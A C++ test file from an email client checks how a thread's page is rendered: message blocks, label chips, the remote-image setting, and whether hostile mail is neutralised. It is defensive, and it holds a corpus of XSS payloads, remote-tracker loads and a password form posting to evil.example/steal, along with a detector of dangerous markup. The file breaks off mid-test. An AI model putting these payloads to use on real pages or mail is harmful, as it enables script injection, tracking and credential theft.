// The page of the detail pane: which blocks a thread shows, the fixed pages,
// label chips, the remote-image policy, and that nothing received can run or
// load in the written page.
#include <gtest/gtest.h>

#include <glib.h>
#include <libxml/HTMLparser.h>
#include <libxml/tree.h>

#include <algorithm>

#include "Core/preferences/preference_data.h"
#include "content/html_render_utility.h"
#include "content/spoken_page.h"
#include "content/thread_page_operation.h"
#include "store/model/model.h"
#include "tests/content/hostile_mail_fixture.h"
#include "tests/content/render_fixture.h"

namespace kova_test {
namespace {

namespace fs = std::filesystem;
using platform::html::document;

// Tests here share one path: `write` stores mail in a transaction, `render` runs the page
// operation on the resulting thread, and the assertions read the file named by the result's url.
class ThreadPageTest : public RenderTest {
  protected:
    // Runs the operation to its end and hands back its result. A failure to write a page is part
    // of that result, so `op->error()` is expected to stay false even when the returned `error` is
    // set, as the missing render path in FixedPages shows.
    VKORenderResult render(const std::vector<std::shared_ptr<VKOThread>>& threads,
                           const std::shared_ptr<VKOFolder>& folder = nullptr,
                           std::int64_t remote = 0) {
        auto op = std::make_shared<VKOThreadMacWebDetailDataOperation>();
        op->threads = threads;
        op->current_folder = folder;
        op->load_remote_images = remote;
        run_operation(op);
        EXPECT_FALSE(op->error());
        // An operation without a result gives an empty one here, so a caller's check on `url`
        // fails instead of reading a missing value.
        return op->typed_result().value_or(VKORenderResult{});
    }

    // A thread of `n` messages; their page forms, oldest first.
    std::pair<std::shared_ptr<VKOThread>, std::vector<std::string>> thread(
        int n, const std::string& name = "t", const std::string& html = "<p>body</p>") {
        // The messages share `name`, which serves as their thread id, so they land in one thread;
        // callers pass a different name for each thread they want. The thread of the last message
        // is returned, and it stays null when `n` is 0.
        std::shared_ptr<VKOThread> thread;
        std::vector<std::string> ids;
        write([&](transaction& tx) {
            for (int i = 0; i < n; ++i) {
                auto m = message(tx, name, i, "subject " + std::to_string(i), html);
                auto id = *m->zguid();
                // The page writes a message's zguid as an element id with underscores for dashes,
                // so the ids are turned into that form here and can be compared directly with the
                // `article` ids.
                std::replace(id.begin(), id.end(), '-', '_');
                ids.push_back(id);
                thread = m->thread();
            }
        });
        return {thread, ids};
    }

    static std::string attribute(const platform::html::element& e, const char* name) {
        return e.attribute(name).value_or("<none>");
    }
};

TEST_F(ThreadPageTest, BlocksOfFirstSecondToLastAndLastMessages) {
    // `shown` holds message indexes, oldest first. With 5 messages the page has 0, 3 and 4, so
    // messages 1 and 2 are held back: `button` is "1" and `expand` is "2". With 3 messages the
    // second-to-last is message 1, nothing lies between, and the count is empty.
    struct Case {
        int n;
        std::vector<int> shown;
        const char* button;
        const char* expand;
    } cases[] = {
        {1, {0}, "0", ""},
        {2, {0, 1}, "0", ""},
        {3, {0, 1, 2}, "0", ""},
        {5, {0, 3, 4}, "1", "2"},
    };
    for (const auto& c : cases) {
        auto [t, ids] = thread(c.n, "n" + std::to_string(c.n));
        auto result = render({t});
        ASSERT_TRUE(result.url) << c.n;
        EXPECT_EQ(result.url->filename(), "body.html");
        // The folder of the page carries the thread's zguid with its dashes kept, unlike the ids
        // inside the page.
        EXPECT_EQ(result.url->parent_path(), render_ / *t->zguid());
        auto doc = document::parse(with_mail_bodies(read(*result.url), result.url->parent_path()));
        std::vector<std::string> blocks, visible;
        for (auto& e : doc.select("article.message")) {
            blocks.push_back(attribute(e, "id"));
            // Three attributes are joined into one string so that a single comparison covers them:
            // "truetrue0" means visible, selected and not able to toggle.
            visible.push_back(attribute(e, "data-visible") + attribute(e, "data-selected") +
                              attribute(e, "data-can-toggle"));
        }
        std::vector<std::string> expected;
        for (int i : c.shown) expected.push_back(ids[i]);
        EXPECT_EQ(blocks, expected) << c.n;
        ASSERT_FALSE(visible.empty());
        // The newest message is open and can't be folded, while the blocks before it start folded.
        // A thread of one message has no earlier blocks, so the loop below does not run for it.
        EXPECT_EQ(visible.back(), "truetrue0") << c.n;
        for (std::size_t i = 0; i + 1 < visible.size(); ++i)
            EXPECT_EQ(visible[i], "falsefalse1") << c.n;
        // The expander is in the page even when no message is held back; `data-show` then says
        // "0".
        auto expander = doc.select("#expand-thread");
        ASSERT_EQ(expander.size(), 1u);
        EXPECT_EQ(attribute(expander.front(), "data-show"), c.button) << c.n;
        EXPECT_EQ(doc.select("#expand-thread .expand-count").front().outer_html(),
                  std::string("<span class=\"expand-count\">") + c.expand + "</span>");
        // The count covers the whole thread, not just the blocks written: 5 messages give "5"
        // beside three articles.
        EXPECT_EQ(attribute(doc.select("#thread").front(), "data-count"), std::to_string(c.n));
        EXPECT_NE(read(*result.url).find("subject 0"), std::string::npos);  // the table header
    }
}

TEST_F(ThreadPageTest, FixedPages) {
    auto [one, ids1] = thread(1, "a");
    auto [two, ids2] = thread(1, "b");
    // Two selected threads give a shared page that states how many there are. Neither thread has
    // been rendered before this point, so the missing folder checked below shows that no page was
    // written for the first one.
    auto multiple = render({one, two});
    ASSERT_TRUE(multiple.url);
    EXPECT_EQ(*multiple.url, render_ / "multiple.html");
    EXPECT_NE(read(*multiple.url).find(">2<"), std::string::npos);
    EXPECT_FALSE(fs::exists(render_ / *one->zguid()));

    EXPECT_EQ(render({}).url, render_ / "void.html");

    // A thread deleted since it was selected.
    std::shared_ptr<VKOThread> gone;
    // The message is created and deleted in one transaction, while `gone` keeps its thread object.
    // The operation therefore gets a list with a non-null thread in it, which is a different case
    // from the empty list above.
    write([&](transaction& tx) {
        auto m = message(tx, "c", 0, "gone", "<p>x</p>");
        gone = m->thread();
        VKOMessageUtility::delete_message(m, tx);
    });
    EXPECT_EQ(render({gone}).url, render_ / "void.html");

    auto op = std::make_shared<VKOThreadMacWebDetailDataOperation>();
    // A thread is selected as well, yet the result is kova.html: `inbox_kova` takes precedence
    // over the threads.
    op->threads = {one};
    op->inbox_kova = true;
    // The apostrophe and angle brackets have to be escaped in the page's address but kept as they
    // are in the copied file's name. The two checks after the run cover one side each.
    const auto image = fresh_folder("inbox_image") / "today's <image>.png";
    platform::write_file_atomically(image, "IMG");
    op->inbox_kova_image_path = image;
    run_operation(op);
    auto inbox = op->typed_result().value();
    EXPECT_EQ(inbox.url, render_ / "kova.html");
    EXPECT_NE(read(*inbox.url).find("Assets/today&#39;s &lt;image&gt;.png"), std::string::npos);
    EXPECT_EQ(read(render_ / "Assets" / "today's <image>.png"), "IMG");

    // This comes last because the earlier renders in this test need the path. Without it the
    // result has no url and carries `missing_render_path`.
    VKOConfig::shared().app_render_path.reset();
    auto failed = render({one});
    EXPECT_FALSE(failed.url);
    ASSERT_TRUE(failed.error);
    EXPECT_TRUE(failed.error->is(render_error::missing_render_path));
}

TEST_F(ThreadPageTest, LabelChipsAreEscapedAndFollowTheRules) {
    std::shared_ptr<VKOThread> t;
    std::shared_ptr<VKOFolder> inbox, work, pending, evil;
    write([&](transaction& tx) {
        auto m = message(tx, "l", 0, "s", "<p>x</p>");
        auto a = account(tx);
        inbox = folder(a, folder_type::inbox);
        work = folder(a, folder_type::generic);
        work->set_folder_color("#a0B1c2");
        // Coloured on Gmail: white text on the label's colour.
        auto travel = make_folder(tx, a, folder_type::generic, "Travel");
        travel->set_folder_color("#ffffff");
        travel->set_folder_bg_color("#16a766");
        m->add_folders(travel);
        pending = make_folder(tx, a, folder_type::generic, "Pending");
        // Both the name and the colour of this label are hostile: the name must come out as text,
        // and the colour, which is not a plain hex value, must not reach the style.
        evil = make_folder(tx, a, folder_type::generic, "<img src=x onerror=alert(1)>");
        evil->set_folder_color("red;background:url(https://t.example/x)");
        // Together with Travel and the inbox the message now has eight folders. Viewed from the
        // inbox, four of them give chips: Work, Travel, the hostile label and Trash. Inbox,
        // Starred, Important and Pending give none.
        for (auto& f : {work, pending, evil, folder(a, folder_type::starred),
                        folder(a, folder_type::trash), folder(a, folder_type::important)})
            m->add_folders(f);
        // The flags are derived from the folders, so this follows the last `add_folders`.
        VKOMessageUtility::update_flags_from_folders(*m, tx);
        // The action asks for Pending to be taken off the thread but has not been carried out, so
        // the folder is still on the message. The chips must already leave it out.
        auto action = tx.insert<VKOAction>();
        action->set_action_is_retryable(1);
        action->add_action_threads(m->thread());
        action->add_action_folders_remove(pending);
        t = m->thread();
    });
    // A new transaction looks the rows up again by entity and row id, so `labels_html` works on
    // objects of this transaction and not on those kept from the first.
    write([&](transaction& tx) {
        auto row = std::static_pointer_cast<VKOThread>(tx.object_with_id(t->entity(), t->row_id()));
        auto in_inbox = std::static_pointer_cast<VKOFolder>(
            tx.object_with_id(inbox->entity(), inbox->row_id()));
        const auto chips = VKOThreadMacWebDetailDataOperation::labels_html(*row, in_inbox);
        auto doc = document::parse(chips);
        std::vector<std::string> names;
        for (auto& e : doc.select(".label-chip")) names.push_back(e.outer_html());
        ASSERT_EQ(names.size(), 4u) << chips;
        EXPECT_EQ(chips.find("<img"), std::string::npos);
        EXPECT_NE(chips.find("&lt;img src=x onerror=alert(1)&gt;"), std::string::npos);
        // The closing quote is part of the text searched for, which shows that the colour ends the
        // attribute and nothing follows it. The mixed case of the hex value is kept.
        EXPECT_NE(chips.find("background-color: #a0B1c2\""), std::string::npos);
        EXPECT_NE(chips.find("background-color: #16a766\""), std::string::npos) << chips;
        // Travel's `#ffffff` is its text colour. Since the label also has a background colour,
        // white must not be used as the chip's background.
        EXPECT_EQ(chips.find("background-color: #ffffff\""), std::string::npos) << chips;
        EXPECT_EQ(chips.find("url("), std::string::npos);
        EXPECT_EQ(chips.find("Pending"), std::string::npos);
        EXPECT_NE(chips.find(">Trash<"), std::string::npos);
        // Viewing a user label hides every user label.
        auto in_work =
            std::static_pointer_cast<VKOFolder>(tx.object_with_id(work->entity(), work->row_id()));
        // The same thread seen from Work: Work is gone because it is a user label, and Inbox now
        // appears because it is no longer the folder being viewed.
        const auto from_label = VKOThreadMacWebDetailDataOperation::labels_html(*row, in_work);
        EXPECT_EQ(from_label.find("Work"), std::string::npos);
        EXPECT_NE(from_label.find(">Inbox<"), std::string::npos);
    });
}

TEST_F(ThreadPageTest, RemoteImagesFollowTheSettingExceptInSpam) {
    auto& prefs = VKOPreferenceData::shared();
    std::shared_ptr<VKOFolder> spam, inbox;
    write([&](transaction& tx) {
        spam = folder(account(tx), folder_type::spam);
        inbox = folder(account(tx), folder_type::inbox);
    });
    // The setting counts when it is stored as an integer. The string "1" gives 0, so a value of
    // the wrong type leaves remote images off.
    prefs.set("pref_auto_load_remote_images", std::string("1"));
    EXPECT_EQ(load_remote_images_setting(inbox), 0);
    prefs.set("pref_auto_load_remote_images", std::int64_t{1});
    EXPECT_EQ(load_remote_images_setting(inbox), 1);
    // Spam gives 0 although the setting is still 1 at this point. With no folder at all, as in the
    // next check, the setting applies.
    EXPECT_EQ(load_remote_images_setting(spam), 0);
    EXPECT_EQ(load_remote_images_setting(nullptr), 1);
    prefs.set("pref_auto_load_remote_images", std::int64_t{0});

    const std::string html = "<p><img src=\"https://t.example/pixel.gif\"></p>";
    auto [blocked, ids] = thread(1, "r0", html);
    const auto blocked_page = *render({blocked}).url;
    auto page = with_mail_bodies(read(blocked_page), blocked_page.parent_path());
    // The space before `src` matters: a blocked image may keep its address in
    // `data-kova-remote-src`, whose end would match a search without the space.
    EXPECT_EQ(page.find(" src=\"https://t.example"), std::string::npos);
    EXPECT_NE(page.find("data-hide-images=\"true\""), std::string::npos);
    auto [allowed, ids2] = thread(1, "r1", html);
    // The setting is 0 by now, yet the image loads, because the page follows the value given to
    // the operation and not the preference.
    const auto allowed_page = *render({allowed}, nullptr, 1).url;
    page = with_mail_bodies(read(allowed_page), allowed_page.parent_path());
    EXPECT_NE(page.find("src=\"https://t.example/pixel.gif\""), std::string::npos);
    EXPECT_NE(page.find("data-hide-images=\"false\""), std::string::npos);
}

// What may load or run in a page: scripts, frames and the like, handlers,
// script addresses, and any remote load.
std::vector<std::string> page_dangers(const std::string& page) {
    // Works on the parsed tree, so values are judged after entities are decoded and broken markup
    // is repaired. The whole page is covered, the parts around the mail included. Each find adds a
    // short text, and an empty list means none were made.
    std::vector<std::string> found;
    htmlDocPtr doc = htmlReadMemory(
        page.data(), static_cast<int>(page.size()), "", "UTF-8",
        HTML_PARSE_RECOVER | HTML_PARSE_NOERROR | HTML_PARSE_NOWARNING | HTML_PARSE_NONET);
    // A page that can't be parsed counts as a find, so it can't pass the test for lack of anything
    // to look at.
    if (!doc) return {"unparseable"};
    // Drops spaces and control characters as well as lowering case, because browsers ignore tabs
    // and line breaks inside an address. " java\tscript:alert(1)" becomes "javascript:alert(1)".
    const auto lower = [](std::string s) {
        std::string out;
        for (char c : s)
            if (static_cast<unsigned char>(c) > 0x20)
                out.push_back(static_cast<char>(std::tolower(c)));
        return out;
    };
    // An address that starts with `//` takes the scheme of the page and so counts as remote too.
    // Addresses such as "#x" or "cid:x" don't.
    const auto remote = [&](const std::string& v) {
        auto l = lower(v);
        return l.rfind("http:", 0) == 0 || l.rfind("https:", 0) == 0 || l.rfind("//", 0) == 0;
    };
    // An explicit stack takes the place of recursion, so deeply nested mail can't exhaust the call
    // stack. The root may be null, which the loop skips.
    std::vector<xmlNodePtr> stack = {xmlDocGetRootElement(doc)};
    while (!stack.empty()) {
        xmlNodePtr n = stack.back();
        stack.pop_back();
        if (!n) continue;
        // Children are pushed before the node is judged, so the early `continue` for nodes that
        // aren't elements loses nothing below them.
        for (xmlNodePtr c = n->children; c; c = c->next) stack.push_back(c);
        if (n->type == XML_COMMENT_NODE) found.push_back("comment");
        if (n->type != XML_ELEMENT_NODE) continue;
        const std::string name = reinterpret_cast<const char*>(n->name);
        static const char* const banned[] = {"script", "iframe",   "frame",    "frameset", "object",
                                             "embed",  "applet",   "base",     "svg",      "math",
                                             "form",   "link",     "input",    "video",    "audio",
                                             "source", "noscript", "template", "xmp"};
        // These elements are reported wherever they stand, so the page itself must do without them
        // as well: its own styles can't come through a `link`, for example.
        for (auto b : banned)
            if (name == b) found.push_back("<" + name + ">");
        if (name == "meta" && xmlHasProp(n, BAD_CAST "http-equiv")) found.push_back("meta refresh");
        if (name == "style") {
            // libxml2 returns an allocated copy or null. The text is copied into a string before
            // the copy is freed.
            xmlChar* text = xmlNodeGetContent(n);
            auto css = lower(text ? reinterpret_cast<const char*>(text) : "");
            xmlFree(text);
            if (css.find("url(") != std::string::npos || css.find("@import") != std::string::npos ||
                css.find("expression(") != std::string::npos)
                found.push_back("style sheet load");
        }
        for (xmlAttrPtr a = n->properties; a; a = a->next) {
            const std::string attr = lower(reinterpret_cast<const char*>(a->name));
            // Entities are resolved here, so "&#106;avascript:" is read as "javascript:". An
            // attribute without a value gives null, which is treated as empty.
            xmlChar* raw = xmlNodeListGetString(doc, a->children, 1);
            const std::string value = raw ? reinterpret_cast<const char*>(raw) : "";
            xmlFree(raw);
            const auto v = lower(value);
            // Matching the prefix covers event handlers without a list of them, so an event name
            // new to browsers is caught as well.
            if (attr.rfind("on", 0) == 0) found.push_back(name + " " + attr);
            // `title` is excepted because its value is shown as text and not followed as an
            // address.
            if (v.find("javascript:") != std::string::npos && attr != "title")
                found.push_back(name + " " + attr + " javascript");
            if (v.find("vbscript:") != std::string::npos) found.push_back(name + " vbscript");
            // These attributes make a browser fetch or send something by themselves. A remote
            // `href` on an `a` is left alone, since it needs a click, and so is an address kept
            // under a name outside this list.
            if ((attr == "src" || attr == "background" || attr == "poster" || attr == "srcset" ||
                 attr == "data" || attr == "action" || attr == "formaction") &&
                remote(value))
                found.push_back(name + " " + attr + " remote");
            // Outside `a` and `area`, an `href` can load a resource or change how other addresses
            // resolve, so its presence alone is reported, whatever the value.
            if (attr == "href" && name != "a" && name != "area") found.push_back(name + " href");
            if (attr == "href" && v.rfind("data:", 0) == 0) found.push_back(name + " data href");
            if (attr == "style" &&
                (v.find("url(") != std::string::npos || v.find("expression(") != std::string::npos))
                found.push_back(name + " style load");
        }
    }
    xmlFreeDoc(doc);
    return found;
}

TEST_F(ThreadPageTest, HostileBodiesLeaveNoScriptAndNoRemoteReference) {
    // One entry is one whole message body; neighbouring literals join until the comma. The bodies
    // mix unquoted values, encoded addresses, tags closed in the wrong order and tags never
    // closed, because a parser's repairs can turn harmless-looking text into live markup.
    const std::vector<std::string> corpus = {
        "<p onclick=alert(1) onmouseover='alert(2)'>handlers</p><body onload=alert(3)>",
        "<img src=x onerror=alert(1)><img src=\"x\" onerror=\"alert(1)\"//",
        "<a href=\"javascript:alert(1)\">a</a><a href=\"&#106;avascript:alert(1)\">b</a>"
        "<a href=\" java\tscript:alert(1)\">c</a><a href=\"vbscript:msgbox(1)\">d</a>"
        "<a href=\"data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==\">e</a>",
        "<svg onload=alert(1)><script>alert(1)</script><foreignObject><iframe "
        "src=javascript:alert(1)>"
        "</iframe></foreignObject><animate attributeName=href values=javascript:alert(1) /></svg>",
        "<iframe src=\"https://evil.example/\"></iframe><iframe "
        "srcdoc=\"<script>alert(1)</script>\">"
        "</iframe><frameset><frame src=https://evil.example></frameset>",
        "<base href=\"https://evil.example/\"><a href=\"x\">relative</a>",
        "<meta http-equiv=\"refresh\" content=\"0;url=https://evil.example\">"
        "<link rel=stylesheet href=https://evil.example/s.css>",
        "<div style=\"background:url(javascript:alert(1))\">a</div>"
        "<div style=\"background-image: u\\72l(https://evil.example/t.png)\">b</div>"
        "<div style=\"width: expression(alert(1))\">c</div>"
        "<style>@import 'https://evil.example/a.css'; p { background: url(https://evil.example/p) }"
        "@font-face { src: url(https://evil.example/f.woff) }</style>",
        "<!--><img src=x onerror=alert(1)>--><!-- <script>alert(1)</script> -->"
        "<![CDATA[><img src=x onerror=alert(1)>]]><?xml-stylesheet href=\"https://evil.example\"?>",
        "<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\"></p></noscript>",
        "<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>",
        "<div><b><i>unclosed <table><tr><td><p>cell</b></i><td "
        "background=https://evil.example/t.png>"
        "</table><scr<script>ipt>alert(1)</scr</script>ipt>",
        "</title><script>alert(1)</script><xmp><script>alert(1)</script></xmp>"
        "<template><script>alert(1)</script></template><plaintext><script>alert(1)",
        "<img src=\"https://tracker.example/p.gif\" width=1 height=1>"
        "<table background=\"https://evil.example/t.png\"><tr><td>x</td></tr></table>"
        "<video poster=https://evil.example/p.png><source src=https://evil.example/v.mp4></video>"
        "<object data=https://evil.example/o></object><embed src=https://evil.example/e>",
        "<form action=https://evil.example/steal><input name=password>"
        "<button formaction=https://evil.example>Go</button><isindex action=https://evil.example>"
        "</form>",
    };
    int index = 0;
    for (const auto& body : corpus) {
        // The running index gives each body its own thread: "h0", "h1" and so on. With a shared
        // name the bodies would pile up in one thread, and older ones could be left out of the
        // page.
        auto [t, ids] = thread(1, "h" + std::to_string(index++), body);
        auto result = render({t});
        ASSERT_TRUE(result.url) << body;
        const auto page = with_mail_bodies(read(*result.url), result.url->parent_path());
        EXPECT_EQ(page_dangers(page), std::vector<std::string>{}) << body << "\n---\n" << page;
        // The plain text is searched as well as the tree, which catches a tag that this parser
        // takes for text but another might not.
        EXPECT_EQ(page.find("<script"), std::string::npos) << body;
    }
}

// Gives an attribute's value with entities resolved, or an empty string when it has none. The
// returned string is a copy, so it outlives both the libxml2 buffer and the document.
std::string text_of(xmlDocPtr doc, xmlAttrPtr a) {
    xmlChar* raw = xmlNodeListGetString(doc, a->children, 1);
    std::string value = raw ? reinterpret_cast<const char*>(raw) : "";
    xmlFree(raw);
    return value;
}

std::vector<std::string> class_names(const std::string& list) {
    std::vector<std::string> out;
    std::size_t at = 0;
    // For "mail-a  mail-b" the first name is cut at 0 to 6 and the search skips to 8. No blank
    // follows, so `end` is `npos`: `substr` takes the rest, and the next search from `npos` ends
    // the loop. An empty or blank list gives no names.
    while ((at = list.find_first_not_of(" \t\r\n\f", at)) != std::string::npos) {
        const auto end = list.find_first_of(" \t\r\n\f", at);
        out.push_back(list.substr(at, end - at));
        at = end;
    }
    return out;
}

bool has_class(xmlDocPtr doc, xmlNodePtr n, const std::string& name) {
    // Compares whole names, so a class that merely begins with `name` doesn't match.
    for (xmlAttrPtr a = n->properties; a; a = a->next)
        if (xmlStrcmp(a->name, BAD_CAST "class") == 0) {
            const auto names = class_names(text_of(doc, a));
            return std::find(names.begin(), names.end(), name) != names.end();
        }
    return false;
}

// What of a written page lets mail reach the page: a mail name that is not
// the mail's own, a data attribute, a page command, a box that leaves the
// mail's box, a rule outside it, a load from `host`. Also counts the mail
// boxes and lists the ids the page gave mail elements.
struct page_reach {
    // Each fault starts with its kind, such as "class" or "load", followed by what caused it, so a
    // failed comparison shows the offending markup.
    std::vector<std::string> faults;
    int boxes = 0;
    // Collected and not judged here: the caller knows which attachment the ids should name and how
    // often.
    std::vector<std::string> attachment_ids;
};

page_reach mail_reach(const std::string& page, const std::string& host) {
    page_reach out;
    htmlDocPtr doc = htmlReadMemory(
        page.data(), static_cast<int>(page.size()), "", "UTF-8",
        HTML_PARSE_RECOVER | HTML_PARSE_NOERROR | HTML_PARSE_NOWARNING | HTML_PARSE_NONET);
    if (!doc) return {{"unparseable"}};
    const std::string box = VKOHtmlRenderUtility::mail_box_class;
    const std::string root = VKOHtmlRenderUtility::mail_root_class;
    // Each node is paired with whether it lies inside a mail box. The flag passes from parent to
    // child, so one walk can hold the page's own markup and the mail's to different rules.
    std::vector<std::pair<xmlNodePtr, bool>> stack = {{xmlDocGetRootElement(doc), false}};
    while (!stack.empty()) {
        auto [n, in_mail] = stack.back();
        stack.pop_back();
        if (!n || n->type != XML_ELEMENT_NODE) continue;
        const std::string name = reinterpret_cast<const char*>(n->name);
        // A box class inside mail neither counts nor starts a new box. The box element itself
        // still belongs to the page, so its own attributes are not held to the mail's rules.
        const bool is_box = !in_mail && has_class(doc, n, box);
        if (is_box) ++out.boxes;
        // The direct child of a box that carries the root class is the page's wrapper around the
        // mail. Its class has no "mail-" prefix, so it has to be exempt from the naming rules
        // below.
        const bool is_root =
            in_mail && n->parent && has_class(doc, n->parent, box) && has_class(doc, n, root);
        for (xmlNodePtr c = n->children; c; c = c->next) stack.push_back({c, in_mail || is_box});
        for (xmlAttrPtr a = n->properties; a; a = a->next) {
            const std::string attribute = reinterpret_cast<const char*>(a->name);
            const auto value = text_of(doc, a);
            const auto where = name + " " + attribute + "=" + value;
            // Stands before the exemption, so a page command is reported on the wrapper too.
            if (attribute == "data-action" && in_mail) out.faults.push_back("command " + where);
            if (!in_mail || is_root) continue;
            // `data-kova-remote-src` is let through because it is where a held-back image keeps
            // its address.
            if (attribute.rfind("data-", 0) == 0 && attribute != "data-kova-remote-src")
                out.faults.push_back("data " + where);
            // Such an id is accepted on `id` alone. The same value in a `name` attribute falls to
            // the next branch and is a fault, as it lacks the "mail-" prefix.
            if (attribute == "id" && value.rfind("ATTACH_", 0) == 0) {
                out.attachment_ids.push_back(value);
            } else if (attribute == "id" || attribute == "name") {
                if (value.rfind("mail-", 0) != 0) out.faults.push_back("name " + where);
            } else if (attribute == "class") {
                for (const auto& c : class_names(value))
                    if (c.rfind("mail-", 0) != 0) out.faults.push_back("class " + where);
            } else if (attribute == "href" || attribute == "usemap") {
                // A link within the page must lead to a name of the mail: "#mail-x" passes and
                // "#thread" is a fault. A bare "#" names nothing and passes, and addresses that
                // don't start with "#" are not judged here.
                if (value.rfind("#", 0) == 0 && value != "#" && value.rfind("#mail-", 0) != 0)
                    out.faults.push_back("link " + where);
            }
            // A "cid:" address or an unknown property that spells the host
            // loads nothing; an address or a background from it does.
            if ((attribute == "src" || attribute == "background") && value.rfind(host, 0) == 0)
                out.faults.push_back("load " + where);
            if (attribute == "style")
                for (std::size_t at = 0; at < value.size();) {
                    // Splits the style at semicolons. In "color:red;background:url(x)" the first
                    // part is 0 to 9 and the next starts at 10. Without a further semicolon `end`
                    // is the full size, and `end + 1` stops the loop.
                    const auto end = std::min(value.find(';', at), value.size());
                    const auto declaration = value.substr(at, end - at);
                    const auto start = declaration.find_first_not_of(" \t\r\n");
                    // Ten characters are compared, so `background-image` and the other longhands
                    // match along with `background`.
                    if (start != std::string::npos &&
                        declaration.compare(start, 10, "background") == 0 &&
                        declaration.find(host) != std::string::npos)
                        out.faults.push_back("load " + where);
                    at = end + 1;
                }
            // The words are looked for anywhere in the value, so even "table-layout: fixed" is
            // reported. Either position could take an element out of the mail's box and over the
            // page.
            if (attribute == "style" && (value.find("fixed") != std::string::npos ||
                                         value.find("sticky") != std::string::npos))
                out.faults.push_back("position " + where);
        }
        if (in_mail && name == "style") {
            xmlChar* raw = xmlNodeGetContent(n);
            const std::string css = raw ? reinterpret_cast<const char*>(raw) : "";
            xmlFree(raw);
            if (css.find("fixed") != std::string::npos) out.faults.push_back("fixed rule " + css);
            // Each rule starts inside the mail's own root.
            for (std::size_t at = 0; at < css.size();) {
                // A rule has to begin with the root class right after the previous closing brace,
                // with no blank between. In ".r p{a:b}.r a{c:d}", for root "r", the brace is at 8
                // and the next rule is checked from 9. An at-rule such as `@media` is a fault, as
                // it starts with another character.
                if (css.compare(at, root.size() + 1, "." + root) != 0)
                    out.faults.push_back("rule outside " + css.substr(at));
                const auto close = css.find('}', at);
                if (close == std::string::npos) break;
                at = close + 1;
            }
        }
    }
    xmlFreeDoc(doc);
    return out;
}

TEST_F(ThreadPageTest, AHostileMailReachesNothingOfThePageAroundIt) {
    const std::string host = "http://127.0.0.1:9";
    // The same rows build the mail and later tell how many honest image references to expect, so
    // the two can't drift apart.
    const auto rows = hostile_rows(host);
    std::shared_ptr<VKOThread> t;
    std::string honest_zguid, honest_name;
    write([&](transaction& tx) {
        // The ordinary first message gives the thread two blocks, so the hostile mail has a
        // neighbour within the page that it might reach.
        message(tx, "hostile-thread", 0, "Hostile page", "<p>the first message</p>");
        gmail_fixture f;
        f.thread_id = "hostile-thread";
        // The Gmail thread id equals the name used for the first message, which joins the two into
        // one thread; the size check below confirms it.
        auto m = import_mail(tx, account(tx), hostile_related_mail(rows), f);
        ASSERT_TRUE(m);
        t = m->thread();
        ASSERT_EQ(t->messages().size(), 2u);
        for (const auto& a : m->attachments())
            if (a->contentId() == "c0@x") {
                honest_zguid = a->zguid().value_or("");
                honest_name = a->name().value_or("");
            }
    });
    // A fatal assertion inside the lambda leaves just the lambda, so the results are checked again
    // before the test goes on.
    ASSERT_TRUE(t);
    ASSERT_FALSE(honest_zguid.empty());
    for (const std::int64_t remote : {0, 1}) {
        const auto result = render({t}, nullptr, remote);
        ASSERT_TRUE(result.url);
        const auto page = with_mail_bodies(read(*result.url), result.url->parent_path());
        const auto reach = mail_reach(page, host);
        EXPECT_EQ(reach.faults, std::vector<std::string>{}) << "remote " << remote;
        // One box for each of the two messages. Another number would mean that mail had closed its
        // box early or opened one of its own.
        EXPECT_EQ(reach.boxes, 2);
        // Each honest reference points at the copy of its image.
        std::string id = "ATTACH_" + honest_zguid;
        std::replace(id.begin(), id.end(), '-', '_');
        // Compares against the same id repeated once per honest reference, so a missing reference,
        // an extra one and an id of another attachment all fail.
        EXPECT_EQ(reach.attachment_ids, std::vector<std::string>(honest_references(rows), id));
        auto doc = document::parse(page);
        // An attribute selector returns all elements with the id, which is needed because several
        // references to one image share it.
        const auto linked = doc.select("[id=" + id + "]");
        ASSERT_EQ(linked.size(), honest_references(rows));
        for (const auto& element : linked) {
            EXPECT_EQ(element.name(), "img");
            EXPECT_EQ(attribute(element, "src"),
                      VKOHtmlRenderUtility::render_copy_address(honest_zguid, honest_name));
        }
        // The page's own names are there once, as the page wrote them.
        for (const char* own :
             {"#expand-thread", "#thread-labels", "#expanded-messages", "#thread"})
            EXPECT_EQ(doc.select(own).size(), 1u) << own;
    }
}

// What a screen reader reads for a shown thread: the subject and sender as
// its name, then every message's sender and plain text, whatever the mail
// holds, never its markup, and cut between characters.
TEST_F(ThreadPageTest, AShownThreadIsReadAsItsSubjectSendersAndPlainText) {
    auto repeated = [](const std::string& piece, int n) {
        std::string out;
        for (int i = 0; i < n; ++i) out += piece;
        return out;
    };
    struct Case {
        const char* name;
        std::optional<std::string> text;
        std::optional<std::string> snippet;
        // The limit and `at_most` are in bytes, and an "é" takes two. In the long case the newest
        // message alone is 6000 bytes against a limit of 201. Its heading adds 24, so the bound is
        // 6024, with 3 more allowed below for the ellipsis.
        std::size_t limit;
        std::vector<std::string> read;    // in this order
        std::vector<std::string> unread;  // nowhere
        std::size_t at_most;
    } cases[] = {
        {"plain",
         "Lunch at noon?\r\nBring the map.",
         std::nullopt,
         4000,
         {"subject 1", "From Ann Lee", "Lunch at noon?\nBring the map."},
         {"\r", "<"},
         4000},
        // Without a text body, what the cleaned HTML body shows.
        {"html only",
         "",
         "only the snippet",
         4000,
         {"From Ann Lee", "markup"},
         {"only the snippet", "<", "alert"},
         4000},
        {"hostile",
         std::string("bad \xff\xfe bytes\x01\x1b[31m and a bell\x07"),
         std::nullopt,
         4000,
         {"bad ", " bytes", "[31m and a bell"},
         {"\x01", "\x1b", "\x07", "<script"},
         4000},
        // The newest message is read whole, then the cut falls right after it,
        // between two two-byte letters.
        {"long",
         repeated("é", 3000),
         std::nullopt,
         201,
         {"subject 1", "From Ann Lee\n" + repeated("é", 3000) + "…"},
         {},
         std::string("subject 1\n\nFrom Ann Lee\n").size() + 6000},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        VKOSpokenPage page;
        write([&](transaction& tx) {
            std::vector<std::shared_ptr<VKOMessage>> messages;
            for (int i = 0; i < 2; ++i) {
                // Both messages get the same text and differ in their subject, so "subject 1" in
                // the label and the reading shows that the second one, the newest, leads.
                auto m =
                    message(tx, std::string("spoken-") + c.name, i, "subject " + std::to_string(i),
                            "<script>alert(1)</script><p>markup</p>");
                // Replaces whatever text the message got from its HTML. An empty text sends the
                // reader to the HTML body, and the snippet stays unread as long as that body shows
                // something.
                m->set_text(c.text);
